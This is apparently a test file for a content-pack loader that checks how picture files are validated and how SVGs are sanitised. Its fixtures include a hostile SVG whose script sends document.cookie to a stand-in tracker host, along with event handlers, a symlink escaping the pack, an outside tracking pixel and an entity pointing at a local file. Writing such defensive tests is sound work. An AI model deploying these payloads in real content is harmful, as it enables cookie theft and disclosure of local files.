import { readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { join, resolve } from 'node:path';
import { fileTypeFromBuffer } from 'file-type';
import { describe, expect, it } from 'vitest';
import { loadPack } from './pack-plugin';
import { packFolder, ROOT, SAMPLE_DATA } from './pack.fixture';

const SVG_WITH_SCRIPT = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)">
  <script>fetch('https://tracker.example.com/?' + document.cookie)</script>
  <defs><linearGradient id="g"><stop offset="0" stop-color="#0fc1a7"/></linearGradient></defs>
  <rect width="40" height="40" fill="url(#g)" onclick="alert(2)"/>
  <use href="#g"/>
</svg>`;

/** An SVG that shows `inner`, a reference to somewhere else. */
const svgWith = (inner: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="40" height="40">${inner}</svg>`;

describe("a content pack's pictures, by what their files hold", () => {
  it.each<[string, (dir: string) => void, string]>([
    [
      'a link out of the pack',
      (dir) => {
        rmSync(join(dir, 'images/Store-1.png'));
        symlinkSync(resolve(ROOT, 'package.json'), join(dir, 'images/Store-1.png'));
      },
      "pharmacies[0].picture (well-life-store): expected a picture inside the pack's folder, but the file leads outside it",
    ],
    [
      'an HTML file named .png',
      (dir) =>
        writeFileSync(join(dir, 'images/Store-1.png'), '<!doctype html><script>alert(1)</script>'),
      'pharmacies[0].picture (well-life-store): expected a picture of type image/png, as its name says, but the file holds no picture',
    ],
    [
      'a JPEG named .png',
      (dir) =>
        writeFileSync(
          join(dir, 'images/Store-1.png'),
          Buffer.from('ffd8ffe000104a46494600010100000100010000', 'hex'),
        ),
      'pharmacies[0].picture (well-life-store): expected a picture of type image/png, as its name says, but the file holds image/jpeg',
    ],
  ])('stops on %s, naming the field', async (_, change, message) => {
    const dir = packFolder(SAMPLE_DATA);
    change(dir);
    await expect(loadPack(dir, ROOT)).rejects.toThrow(`is not valid:\n  ${message}`);
  });

  it('ships an SVG picture as a PNG of its pixels: no script, handler or outside address', async () => {
    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
    writeFileSync(join(dir, 'images/store.svg'), SVG_WITH_SCRIPT);
    const { pack, files } = await loadPack(dir, ROOT);
    expect(pack.pharmacies[0].picture).toBe('images/store.svg');
    const shipped = readFileSync(files.get('images/store.svg')!);
    expect((await fileTypeFromBuffer(shipped))?.mime).toBe('image/png');
    for (const left of ['script', 'onload', 'onclick', 'tracker.example.com'])
      expect(shipped.includes(left)).toBe(false);
  });

  const reachesOut =
    'pharmacies[0].picture (well-life-store): expected an SVG picture that refers to nothing outside itself (only #id or data: pictures)';
  it.each([
    [
      'a file named .svg that is no SVG picture',
      '<p>not a picture</p>',
      'pharmacies[0].picture (well-life-store): expected an SVG picture, as its name says, but the file does not read as one',
    ],
    [
      'an SVG showing a picture from an outside host',
      svgWith('<image href="https://tracker.example.com/pixel.png" width="1" height="1"/>'),
      reachesOut,
    ],
    [
      "an SVG showing a file of the build's machine",
      svgWith(
        `<image xlink:href="${resolve(ROOT, 'content/sample/images/doc1.png')}" width="40" height="40"/>`,
      ),
      reachesOut,
    ],
    [
      'an SVG that declares an entity',
      `<!DOCTYPE svg [<!ENTITY p "${resolve(ROOT, 'content/sample/images/doc1.png')}">]>${svgWith('<image href="&p;" width="40" height="40"/>')}`,
      reachesOut,
    ],
  ])('stops on %s', async (_, svg, message) => {
    const dir = packFolder(SAMPLE_DATA.replaceAll('images/Store-1.png', 'images/store.svg'));
    writeFileSync(join(dir, 'images/store.svg'), svg);
    await expect(loadPack(dir, ROOT)).rejects.toThrow(message);
  });
});
